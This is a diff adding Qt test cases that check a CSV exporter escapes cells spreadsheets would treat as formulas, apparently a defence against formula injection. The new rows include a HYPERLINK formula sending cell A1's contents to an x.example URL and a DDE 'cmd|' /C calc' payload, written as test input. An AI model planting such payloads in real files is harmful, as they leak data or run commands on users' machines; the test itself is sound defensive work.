@@ -90,6 +90,23 @@ private slots:
             << u"'2008/3/5', 'a', 'b', 1, ''"_s << u"2008/3/5,a,b,1,"_s << qint64(0);
         QTest::newRow("characters Shift_JIS lacks")
             << u"'2008-03-05', '€', '😀x', -1, 'ß'"_s << u"2008/03/05,€,😀x,-1,ß"_s << qint64(3);
+        // Texts a spreadsheet would run as formulas are written after an apostrophe; numbers and
+        // whole amounts are not.
+        QTest::newRow("formulas made text")
+            << u"'2008-03-05', '=HYPERLINK(\"http://x.example/?\"&A1,\"見る\")', '@SUM(1+1)', -1, '+1+2'"_s
+            << u"2008/03/05,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"見る\"\")\",'@SUM(1+1),-1,'+1+2"_s
+            << qint64(0);
+        QTest::newRow("a minus and a digit that begin a formula")
+            << u"'2008-03-05', '-2+3+cmd|'' /C calc''!A0', '-1200', -1200, '-12.5'"_s
+            << u"2008/03/05,'-2+3+cmd|' /C calc'!A0,-1200,-1200,-12.5"_s << qint64(0);
+        QTest::newRow("tab and carriage return first")
+            << u"'2008-03-05', char(9) || 'a', char(13) || '=1', -1, char(13, 10) || 'b'"_s
+            << u"2008/03/05,'\ta,\"'\r=1\",-1,\"'\r\nb\""_s << qint64(0);
+        QTest::newRow("apostrophes already there")
+            << u"'2008-03-05', '''=1', '''''-1', -1, '''a'"_s << u"2008/03/05,''=1,'''-1,-1,'a"_s
+            << qint64(0);
+        QTest::newRow("text amount like a formula")
+            << u"'2008-03-05', 'a', 'b', '-1+1', '='"_s << u"2008/03/05,a,b,'-1+1,'="_s << qint64(0);
         QTest::newRow("tilde and circled digit")
             << u"'2008-03-05', '～', '①', -1, ''"_s << u"2008/03/05,～,①,-1,"_s << qint64(0);
     }
